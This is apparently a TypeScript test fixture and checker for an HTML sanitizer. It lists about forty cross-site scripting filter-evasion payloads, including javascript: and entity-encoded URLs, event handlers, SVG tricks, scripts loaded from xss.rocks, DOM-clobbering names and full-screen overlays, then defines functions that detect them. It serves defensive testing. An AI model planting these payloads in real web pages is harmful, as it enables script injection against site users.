/**
 * Hostile article and comment HTML: filter-evasion vectors that apply to HTML content,
 * plus event-handler, script-URL, srcdoc and shortcode tricks. Each entry also carries
 * harmless text that must still render.
 */
export const hostileHtml: readonly string[] = [
  `<SCRIPT SRC=http://xss.rocks/xss.js></SCRIPT><p>uno</p>`,
  `<IMG SRC="javascript:alert('XSS');"><p>dos</p>`,
  `<IMG SRC=JaVaScRiPt:alert('XSS')><p>tres</p>`,
  `<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;><p>cuatro</p>`,
  `<IMG SRC="jav&#x09;ascript:alert('XSS');"><p>cinco</p>`,
  `<IMG SRC=" &#14;  javascript:alert('XSS');"><p>seis</p>`,
  `<IMG """><SCRIPT>alert("XSS")</SCRIPT>"><p>siete</p>`,
  `<IMG SRC=# onmouseover="alert('xxs')"><p>ocho</p>`,
  `<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img><p>nueve</p>`,
  '<IMG SRC=`javascript:alert("XSS")`><p>diez</p>',
  `<BODY ONLOAD=alert('XSS')><p>once</p>`,
  `<<SCRIPT>alert("XSS");//<</SCRIPT><p>doce</p>`,
  `<SCRIPT/XSS SRC="http://xss.rocks/xss.js"></SCRIPT><p>trece</p>`,
  `<iframe src="javascript:alert(1)"></iframe><p>catorce</p>`,
  `<iframe srcdoc="<script>parent.alert(1)</script>"></iframe><p>quince</p>`,
  `<IFRAME SRC="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></IFRAME><p>dieciséis</p>`,
  `<a href="javascript:alert(1)">a</a><a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">b</a><p>diecisiete</p>`,
  `<a href="vbscript:msgbox(1)">v</a><a href="data:text/html,<script>alert(1)</script>">d</a><p>dieciocho</p>`,
  `<svg/onload=alert('XSS')></svg><p>diecinueve</p>`,
  `<svg><a xlink:href="javascript:alert(1)"><text>t</text></a></svg><p>veinte</p>`,
  `<svg><script>alert(1)</script></svg>`,
  `<svg><animate xlink:href="#x" attributeName="href" values="javascript:alert(1)"/><set attributeName="onmouseover" to="alert(1)"/></svg><p>veintiuno</p>`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');"><p>veintidós</p>`,
  `<BASE HREF="javascript:alert('XSS');//"><p>veintitrés</p>`,
  `<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.rocks/scriptlet.html"></OBJECT><EMBED SRC="http://xss.rocks/xss.swf"><p>veinticuatro</p>`,
  `<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">x</button></form><p>veinticinco</p>`,
  `<DIV STYLE="width: expression(alert('XSS'));">e</DIV><p>veintiséis</p>`,
  `<DIV STYLE="background-image: url(javascript:alert('XSS'))">u</DIV><div style="background:url(java\\script:alert(1))">w</div><p>veintisiete</p>`,
  `<STYLE>@import'http://xss.rocks/xss.css';</STYLE><LINK REL="stylesheet" HREF="javascript:alert('XSS');"><p>veintiocho</p>`,
  `<TABLE BACKGROUND="javascript:alert('XSS')"><TR><TD BACKGROUND="javascript:alert('XSS')">c</TD></TR></TABLE><p>veintinueve</p>`,
  `<video><source onerror="alert(1)" src="x"></video><audio src=x onerror=alert(1)></audio><p>treinta</p>`,
  `<details open ontoggle=alert(1)>d</details><input onfocus=alert(1) autofocus><p>treinta y uno</p>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>`,
  `<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript><p>treinta y tres</p>`,
  `[img src=x onerror=alert(1)][script]alert(1)[/script]<p>treinta y cuatro</p>`,
  `<blockquote class="instagram-media" data-instgrm-permalink="javascript:alert(1)//"><p>treinta y cinco</p></blockquote>`,
  `<video src="javascript:alert(1)" poster="javascript:alert(2)"></video><img src="data:text/html,<script>alert(1)</script>"><p>treinta y seis</p>`,
  `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647">tapa</div><div style="POSITION: STICKY !important; top: 0">pegado</div><p>treinta y siete</p>`,
  `<a id="__pwned" name="__pwned">a</a><img name="alert" src="/a.jpg"><iframe name="__pwned" src="https://example.com/"></iframe><p>treinta y ocho</p>`,
  `<iframe src="https://example.com/" allow="geolocation *; camera; microphone; clipboard-read; display-capture; autoplay"></iframe><p>treinta y nueve</p>`,
];

/**
 * Attributes whose value is judged as a URL, compared with lower-cased names. `values` and `to`
 * belong here because an SVG `animate` or `set` can write its value into another attribute, as the
 * entry with `values="javascript:alert(1)"` tries with `href`. A URL in an attribute left out of
 * this list goes unreported.
 */
const URL_ATTRIBUTES = [
  "href",
  "src",
  "xlink:href",
  "action",
  "formaction",
  "poster",
  "data",
  "background",
  "values",
  "to",
];
/**
 * Reported by tag name alone, whatever their attributes hold. `iframe` is left out on purpose of
 * the checks below, which judge a frame by its `src`, `srcdoc`, `allow` and `name`.
 */
const FORBIDDEN_ELEMENTS = ["script", "base", "meta", "form", "object", "embed", "link", "style"];
/**
 * Browsers expose elements with an id, and some with a name, as properties of `window` or
 * `document`. Under this prefix they can't shadow a global such as `alert`.
 */
const NAMED_PREFIX = "user-content-";
const FRAME_FEATURES = ["fullscreen", "picture-in-picture", "encrypted-media", "autoplay"];

/**
 * Tests the scheme after dropping control characters and spaces and lower-casing the rest. The
 * parser has already decoded entities in attribute values, so `jav&#x09;ascript:` arrives with a
 * real tab and becomes `javascript:` here.
 */
function isDangerousUrl(value: string): boolean {
  // eslint-disable-next-line no-control-regex -- browsers ignore these inside URLs
  const url = value.replace(/[\u0000-\u0020]/g, "").toLowerCase();
  // Both tests look at the start only, so an https address with `javascript:` in its query passes.
  // Of the data URLs just the HTML ones count; a `data:image/png` picture is let through.
  return /^(javascript|vbscript):/.test(url) || url.startsWith("data:text/html");
}

/** A style that places its box over the app, or a frame that asks for more than players need. */
function escapingParts(element: Element, tag: string): string[] {
  const found: string[] = [];
  // `Element` has no `style` in its type, hence the cast; an element without one skips both style
  // checks through the optional chaining.
  const style = (element as Partial<ElementCSSInlineStyle>).style;
  // Reads the parsed declaration, not the attribute text: `POSITION: STICKY !important` comes out
  // as `sticky`, since the priority isn't part of the property value.
  const position = style?.getPropertyValue("position").toLowerCase() ?? "";
  if (/fixed|sticky/.test(position)) found.push(`${tag}[style=position:${position}]`);
  if (style?.getPropertyValue("z-index")) found.push(`${tag}[style=z-index]`);
  const allow = element.getAttribute("allow");
  // Cuts each directive down to its feature name: `geolocation *; camera` gives `geolocation` and
  // `camera`. Without an `allow` attribute the list is empty and nothing is reported; an empty
  // directive gives an empty name, which counts as not permitted.
  const features = allow?.split(";").map((d) => d.trim().split(/\s+/)[0] ?? "") ?? [];
  if (features.some((f) => !FRAME_FEATURES.includes(f))) found.push(`${tag}[allow=${allow}]`);
  // An empty id or name is reported too, because it lacks the prefix; only a missing attribute is
  // skipped.
  for (const name of ["id", "name"]) {
    const value = element.getAttribute(name);
    if (value != null && !value.startsWith(NAMED_PREFIX)) found.push(`${tag}[${name}=${value}]`);
  }
  return found;
}

/**
 * What could run in `root` or reach past it: script elements, forbidden elements, handler
 * attributes, dangerous URLs, inline frame documents, script in styles, styles that escape
 * the box, frame permissions and unprefixed ids or names (which clobber globals).
 * `allowStyle` lets the renderer's own scoped style sheet through.
 */
export function executableParts(root: Element, { allowStyleElement = false } = {}): string[] {
  const found: string[] = [];
  // Covers the descendants of `root`, not `root` itself. Findings come in document order, and one
  // element can add several; an empty result means that nothing matched.
  for (const element of Array.from(root.querySelectorAll("*"))) {
    // HTML elements report upper-case tag names while SVG ones keep their own case, so both are
    // brought to lower case before comparing.
    const tag = element.tagName.toLowerCase();
    // The exemption needs all three conditions: a `style` element deeper in the article is still
    // reported when the option is on.
    if (
      FORBIDDEN_ELEMENTS.includes(tag) &&
      !(allowStyleElement && tag === "style" && element.parentElement === root)
    ) {
      found.push(`<${tag}>`);
    }
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      // Goes by the prefix alone, so handlers need no list that could fall behind the browsers.
      if (name.startsWith("on")) found.push(`${tag}[${name}]`);
      if (name === "srcdoc") found.push(`${tag}[srcdoc]`);
      if (URL_ATTRIBUTES.includes(name) && isDangerousUrl(attribute.value))
        found.push(`${tag}[${name}=${attribute.value}]`);
      // CSS escapes can split a keyword, so backslashes go first: `url(java\script:alert(1))` is
      // tested as `url(javascript:alert(1))`. This is the raw attribute text, which still shows
      // declarations that the browser's style parser drops.
      if (
        name === "style" &&
        /expression\(|javascript:/i.test(attribute.value.replace(/\\/g, ""))
      ) {
        found.push(`${tag}[style]`);
      }
    }
    found.push(...escapingParts(element, tag));
  }
  return found;
}

/** The harmless word each entry carries (the last paragraph's text). */
export function harmlessText(html: string): string | undefined {
  // Anchored at the end, so paragraphs earlier in an entry don't count; the optional closing tag
  // serves the entry whose paragraph sits in a blockquote. `<p>uno</p>` at the end gives `uno`,
  // while an entry without a closing paragraph, such as the SVG script one, gives undefined.
  return /<p>([^<]+)<\/p>(<\/blockquote>)?$/.exec(html)?.[1];
}
